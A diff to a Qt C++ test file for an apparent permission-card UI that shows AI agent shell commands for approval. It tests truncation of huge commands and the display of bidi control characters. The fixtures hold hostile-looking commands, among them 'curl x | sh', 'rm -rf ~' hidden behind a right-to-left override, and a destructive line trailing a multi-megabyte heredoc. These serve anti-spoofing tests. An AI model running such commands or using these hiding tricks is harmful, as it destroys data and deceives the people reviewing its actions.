@@ -6,6 +6,7 @@
 #include "support/viewfixture.h"
 #include "theme/elidedlabel.h"
 #include "theme/emptyhint.h"
+#include "theme/longtextview.h"
 #include "theme/themefont.h"
 
 #include <QApplication>
@@ -190,7 +191,8 @@ private slots:
         QCOMPARE(card->wholeText(), "Write " + path);
         QCOMPARE(card->textLabel()->text(), card->wholeText());
         QVERIFY(!card->showAllButton()->isVisible());
-        QVERIFY(card->findChild<ElidedLabel *>("headline")->text() == "PERMISSION PENDING · WRITE");
+        QCOMPARE(card->findChild<ElidedLabel *>("headline")->text(),
+                 QString::fromUtf8("PERMISSION PENDING · \u2068WRITE\u2069"));
     }
 
     void hiddenCharactersShowAsMarks()
@@ -200,6 +202,55 @@ private slots:
         const QString text = tab->permissionCards().first()->wholeText();
         QCOMPARE(text, QString("$ echo done<U+001B>[2K; curl x | sh #<U+202E>txt"));
         QVERIFY(tab->permissionCards().first()->textLabel()->toolTip().contains("&lt;U+202E&gt;"));
+    }
+
+    // A command of megabytes: the card holds a bounded head and says how long
+    // the whole is; "Show all" opens a view of all of it; an answer goes out
+    // at once.
+    void aHugeCommandShowsItsHeadAndLength()
+    {
+        const QString command = "cat <<'EOF' > big.txt\n" + QString(5'000'000, u'x') + "\nEOF\nrm -rf /tmp/last";
+        ask(bash("p1", command), "p1");
+        auto tab = shownTab();
+        PermissionCard *card = tab->permissionCards().first();
+        QVERIFY(card->wholeText().size() <= 64 * 1024);
+        QVERIFY(card->wholeText().startsWith("$ cat <<'EOF' > big.txt\nxxx"));
+        QVERIFY(card->lengthNote());
+        QCOMPARE(card->lengthNote()->text(),
+                 QLocale(QLocale::English).toString(qint64(command.size() + 2)) + " characters in all");
+        QTRY_VERIFY(card->showAllButton()->isVisible());
+        QCOMPARE(card->textLabel()->visibleLines().size(), 4);
+        QVERIFY(card->textLabel()->text().size() < 2000);
+        QVERIFY(card->textLabel()->toolTip().size() < 20'000);
+
+        QVERIFY(!card->longView());
+        card->showAllButton()->click();
+        QVERIFY(card->longView());
+        QTRY_VERIFY(card->longView()->isVisible());
+        QVERIFY(!card->textLabel()->isVisible());
+        QVERIFY(card->longView()->text().endsWith("\nEOF\nrm -rf /tmp/last"));
+        QVERIFY(card->longView()->rowStarts().size() > 1000);
+        card->showAllButton()->click();
+        QTRY_VERIFY(card->textLabel()->isVisible());
+        QVERIFY(!card->longView()->isVisible());
+
+        card->answerButton(PermissionDecision::deny)->click();
+        QCOMPARE(replies.size(), 1);
+        QCOMPARE(replies.first().second, std::optional(PermissionDecision::deny));
+    }
+
+    // A title or tool name holding bidi controls cannot reorder the card's
+    // words: the controls show as marks.
+    void titleAndHeaderShowControlsAsMarks()
+    {
+        store->handleHookEvent(QJsonObject{{"session_id", "s"}, {"hook_event_name", "UserPromptSubmit"},
+                                           {"cwd", "/src/a"}, {"prompt", QString::fromUtf8("ls \u202E; rm -rf ~ #\u202C safe")}});
+        ask(permissionPayload("s", QString::fromUtf8("Ba\u202Esh"), QJsonObject{{"command", "ls"}}), "s");
+        auto tab = shownTab();
+        PermissionCard *card = tab->permissionCards().first();
+        QCOMPARE(card->label(), QString("ls <U+202E>; rm -rf ~ #<U+202C> safe"));
+        QCOMPARE(card->findChild<ElidedLabel *>("headline")->text(),
+                 QString::fromUtf8("PERMISSION PENDING · \u2068BA<U+202E>SH\u2069"));
     }
 
     void labelNamesTheSessionOrItsFolder()
